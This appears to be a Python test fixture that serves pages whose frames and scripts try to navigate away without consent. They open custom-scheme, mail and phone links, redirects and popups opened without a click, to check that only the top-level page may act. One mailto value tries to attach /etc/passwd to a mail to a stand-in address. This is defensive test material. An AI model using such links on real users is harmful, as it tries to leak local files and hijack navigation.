# Pages of the local hub where frames, redirects and scripts try to take the view elsewhere.
"""Pages that only the top-level document may act on: frames whose source or own script goes
to `norva:`, `mailto:` and `tel:`, an outside link that redirects back to a hub page, windows
opened without a gesture, an attachment on a module page, and a frame that keeps navigating
while the top level leaves for an address that never answers.

`responder` answers a request of either origin that belongs here, or None.
"""

import html
import json
import urllib.parse

HTML = [("Content-Type", "text/html; charset=utf-8")]


def _documento(titulo, corpo, script=""):
    # Each page reports its load, as every page of the local hub does.
    relato = ("<script>addEventListener('load',function(){var i=new Image();"
              "i.src='/__carregou?p='+encodeURIComponent(location.pathname+location.search);});"
              "</script>")
    return ("<!doctype html><html lang=\"pt-BR\"><head><meta charset=\"utf-8\"><title>%s</title>%s</head>"
            "<body><h1>%s</h1>%s<script>%s</script></body></html>"
            % (html.escape(titulo), relato, html.escape(titulo), corpo, script)).encode("utf-8")


def _quadro(src):
    return '<iframe src="%s" width="300" height="120"></iframe>' % html.escape(src, quote=True)


def alvos_de_saida(marca):
    """The addresses a frame tries, each with a sign-in code or a mail field that names it."""
    return {
        "norva": "norva://sessao?codigo=%s" % marca,
        "mailto": "mailto:quadro@exemplo.org?subject=%s&attach=/etc/passwd" % marca,
        "tel": "tel:+55119%s" % "".join(str(ord(c) % 10) for c in marca)[:8],
    }


def _pagina_do_quadro_que_sai(query):
    alvo = query.get("alvo", [""])[0]
    # The frame's own code, with no click: straight away and again after a moment.
    script = ("var a=%s;location.href=a;setTimeout(function(){location.href=a;},300);"
              % json.dumps(alvo))
    return _documento("Quadro que sai", "", script)


def _pagina_com_quadros_que_saem(hub, externo):
    quadros = []
    for onde, base in (("mesma", hub), ("outra", externo)):
        for esquema, alvo in alvos_de_saida("src-" + onde).items():
            quadros.append(_quadro(alvo))
        for esquema, alvo in alvos_de_saida("script-" + onde).items():
            quadros.append(_quadro("%s/quadros/sai?alvo=%s" % (base, urllib.parse.quote(alvo, safe=""))))
    return _documento("Quadros que saem", "".join(quadros))


def _pagina_que_manda_o_topo_ao_correio():
    script = "setTimeout(function(){location.href=%s;},500);" % json.dumps(alvos_de_saida("topo")["mailto"])
    return _documento("Correio do topo", "", script)


def _pagina_que_redireciona_para_o_hub(hub, externo):
    # The top level follows an outside link, whose site sends it to a hub page.
    fora = "%s/quadros/redireciona?para=%s" % (externo, urllib.parse.quote(hub + "/hub/equipe", safe=""))
    script = "setTimeout(function(){location.href=%s;},300);" % json.dumps(fora)
    return _documento("Link que redireciona", "", script)


def _pagina_que_abre_janelas(externo):
    script = ("setTimeout(function(){window.open(%s);},200);"
              "fetch('/v1/saude').then(function(){window.open(%s);});"
              % (json.dumps(externo + "/externo?de=temporizador"), json.dumps(externo + "/externo?de=fetch")))
    return _documento("Janelas sem gesto", "", script)


def _modulo_com_anexo():
    script = "setTimeout(function(){location.href='/downloads/relatorio.pdf';},800);"
    return _documento("Norva Frete", "", script)


def _pagina_com_quadro_inquieto(externo):
    # A frame that navigates over and over while the top level leaves for an outside host with
    # no one listening, so that its load fails without an answer.
    script = "setTimeout(function(){location.href=%s;},800);" % json.dumps(endereco_sem_resposta(externo))
    return _documento("Quadro inquieto", _quadro("/quadros/inquieto"), script)


# What `responder` answers for a request that gets no answer at all: the connection closes.
SEM_RESPOSTA = "sem-resposta"


def endereco_sem_resposta(externo):
    """An outside address whose server takes a moment and then closes the connection without
    answering, so that the load fails while the frame keeps navigating."""
    return externo + "/quadros/sem-resposta"


def _quadro_inquieto():
    return _documento("Quadro que navega", "", "setTimeout(function(){location.reload();},40);")


def responder(no_hub, caminho_com_query, hub, externo):
    partes = urllib.parse.urlsplit(caminho_com_query)
    caminho, query = partes.path, urllib.parse.parse_qs(partes.query)
    if caminho == "/quadros/sai":
        return 200, HTML, _pagina_do_quadro_que_sai(query)
    if caminho == "/quadros/sem-resposta":
        return SEM_RESPOSTA
    if caminho == "/quadros/redireciona":
        return 302, [("Location", query.get("para", ["/"])[0])], b""
    if not no_hub:
        return None
    if caminho == "/quadros/saem":
        return 200, HTML, _pagina_com_quadros_que_saem(hub, externo)
    if caminho == "/quadros/correio-do-topo":
        return 200, HTML, _pagina_que_manda_o_topo_ao_correio()
    if caminho == "/quadros/redirecionamento":
        return 200, HTML, _pagina_que_redireciona_para_o_hub(hub, externo)
    if caminho == "/quadros/janelas":
        return 200, HTML, _pagina_que_abre_janelas(externo)
    if caminho == "/hub/modulo/frete" and "anexo" in query:
        return 200, HTML, _modulo_com_anexo()
    if caminho == "/quadros/com-inquieto":
        return 200, HTML, _pagina_com_quadro_inquieto(externo)
    if caminho == "/quadros/inquieto":
        return 200, HTML, _quadro_inquieto()
    return None
